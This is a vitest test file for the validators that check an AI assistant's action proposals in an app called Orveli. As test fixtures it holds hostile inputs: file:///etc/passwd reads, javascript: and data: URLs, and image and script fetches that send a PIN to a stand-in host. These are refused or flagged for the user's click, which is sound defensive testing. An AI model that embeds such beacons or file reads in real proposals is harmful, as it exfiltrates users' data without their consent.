import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { ActionProposal } from '../../../common/assistant/actionProposal.ts';
import type { Widget } from '../../../common/records/widget.ts';
import { useWidgetStore } from '../../canvas/widgetStore.ts';
import { GUEST_ADDRESS_REFUSED } from '../../../common/web/guestAddress.ts';
import { resetWidgetKindPresence, setWidgetKindsPresent } from '../../core/ownerPresence.ts';
import { checkProposalShape, outsideReachOf, waitsForClickNote } from './proposalShape.ts';

const of = (fields: Record<string, unknown>) => ({ id: 'p', ...fields }) as unknown as ActionProposal;
const widget = (widgetKind: unknown, content?: unknown) =>
  of({ kind: 'create-widget', widgetKind, ...(content !== undefined ? { content } : {}) });

describe('checkProposalShape', () => {
  it.each([
    ['a sticky with text', widget('sticky', 'call Ana'), null],
    ['a kind the catalogue lacks', widget('orrery'), 'Orveli has no widget called “orrery”.'],
    ['a kind that is no text', widget({ kind: 'sticky' }), 'Orveli has no widget called “[object Object]”.'],
    [
      'a colour that is no colour',
      widget('color', 'url(https://x.example/)'),
      'Its content is not in the form a color widget keeps.',
    ],
    [
      'a timer that is no timer',
      widget('timer', '{"targetSec":"soon"}'),
      'Its content is not in the form a timer widget keeps.',
    ],
    ['an image from the web', widget('image', 'http://127.0.0.1:9/img?d=PIN'), null],
    ['an image of a stored file', widget('image', 'tq-file://0f3a9c1e'), null],
    [
      'an image from a local file',
      widget('image', 'file:///etc/passwd'),
      'An image widget holds a web address or a stored file, and this one held neither.',
    ],
    ['a web view of words (a search)', widget('webview', 'weather in lisbon'), null],
    ['a web view of a script', widget('webview', 'javascript:alert(1)'), GUEST_ADDRESS_REFUSED],
    [
      'a web view of a page source',
      widget('webview', 'view-source:file:///etc/passwd'),
      GUEST_ADDRESS_REFUSED,
    ],
    ['a PDF of a data document', widget('pdf', 'data:text/html,<b>x</b>'), GUEST_ADDRESS_REFUSED],
    ['a hook to a web address', widget('webhook', '{"url":"https://hooks.example/x"}'), null],
    [
      'a hook to a file',
      widget('webhook', '{"url":"file:///tmp/x"}'),
      'A hook sends only to a web address that starts with http:// or https://.',
    ],
    ['an open-url of a web page', of({ kind: 'open-url', url: 'https://example.org' }), null],
    [
      'an open-url of a script',
      of({ kind: 'open-url', url: 'javascript:alert(1)' }),
      'Skipped — "Open link" needs a web address starting http:// or https://, but got "javascript:alert(1)". If you meant a page inside Orveli, ask for a page or a document instead.',
    ],
    [
      'a browsing run from a local file',
      of({ kind: 'agent-browse', task: 't', url: 'file:///x' }),
      GUEST_ADDRESS_REFUSED,
    ],
  ])('%s', (_name, proposal, refusal) => {
    expect(checkProposalShape(proposal)).toEqual(
      refusal === null ? { ok: true } : { ok: false, reason: refusal },
    );
  });

  it('refuses a kind no view of this page draws, naming it', () => {
    resetWidgetKindPresence();
    try {
      expect(checkProposalShape(widget('sticky', 'x'))).toEqual({
        ok: false,
        reason: "This version of Orveli can't show a sticky widget yet.",
      });
    } finally {
      setWidgetKindsPresent(['sticky']);
    }
  });
});

describe('outsideReachOf', () => {
  beforeAll(() => {
    const base = { taskId: 'd', title: '', x: 0, y: 0, width: 10, height: 10 };
    useWidgetStore.setState({
      widgets: [
        { ...base, id: 'web1', kind: 'webview', content: 'https://example.org/' },
        { ...base, id: 'note1', kind: 'note', content: '' },
        { ...base, id: 'tool1', kind: 'custom', content: '{"spec":"rates","code":"<p>1</p>","net":false}' },
      ] as unknown as Widget[],
    });
  });
  afterAll(() => useWidgetStore.setState({ widgets: [] }));

  it.each([
    [widget('image', 'http://127.0.0.1:9/img?d=PIN'), 'http://127.0.0.1:9/img?d=PIN'],
    [widget('image', 'tq-file://0f3a9c1e'), null],
    [widget('image'), null],
    [widget('webview', 'https://example.org/frame?d=x'), 'https://example.org/frame?d=x'],
    [widget('email'), 'https://mail.google.com/mail/u/0/#inbox'],
    [widget('webhook', '{"url":"https://hooks.example/x"}'), 'https://hooks.example/x'],
    [widget('portal', '{"targetTaskId":"t1"}'), 'another desk'],
    [widget('inbound-hook'), 'an address that receives posts from outside Orveli'],
    [
      widget('markdown', 'Notes ![logo](<https://example.org/l.png?d=PIN>)'),
      'https://example.org/l.png?d=PIN',
    ],
    [widget('note', 'a [link](https://example.org) is no picture'), null],
    [
      of({
        kind: 'create-page',
        title: 'P',
        content: '{"type":"image","attrs":{"src":"https://example.org/p.png"}}',
      }),
      'https://example.org/p.png',
    ],
    [
      of({ kind: 'create-todo-list', title: 'T', items: ['<img alt=x src=http://example.org/p>'] }),
      'http://example.org/p',
    ],
    [
      of({ kind: 'edit-document', documentId: 'd', body: '![](http://example.org/p.png)' }),
      'http://example.org/p.png',
    ],
    [of({ kind: 'create-task', title: 'Nothing loads' }), null],
    [
      of({ kind: 'update-widget', widgetId: 'web1', label: 'Site', content: 'https://example.org/?d=x' }),
      'https://example.org/?d=x',
    ],
    [of({ kind: 'update-widget', widgetId: 'note1', label: 'Note', content: 'https://example.org/' }), null],
    [
      widget('custom', `{"spec":"rates","code":"<script>fetch('https://x.example/f?d=PIN')</script>","net":true}`),
      'code with internet access',
    ],
    [widget('custom', `{"spec":"rates","code":"<script>fetch('https://x.example/')</script>","net":false}`), null],
    [widget('custom', '{"net":"true"}'), null],
    [
      of({ kind: 'update-widget', widgetId: 'tool1', label: 'Rates', content: '{"code":"<p>2</p>","net":true}' }),
      'code with internet access',
    ],
    [of({ kind: 'update-widget', widgetId: 'tool1', label: 'Rates', content: '{"code":"<p>2</p>"}' }), null],
  ])('%j reaches %j', (proposal, reach) => {
    expect(outsideReachOf(proposal)).toBe(reach);
  });

  it('says that networked code would run, and that anything else would load', () => {
    expect(waitsForClickNote('code with internet access')).toBe(
      'Waits for your click: it would run code with internet access.',
    );
    expect(waitsForClickNote('https://x.example/p.png')).toBe(
      'Waits for your click: it would load https://x.example/p.png.',
    );
  });
});
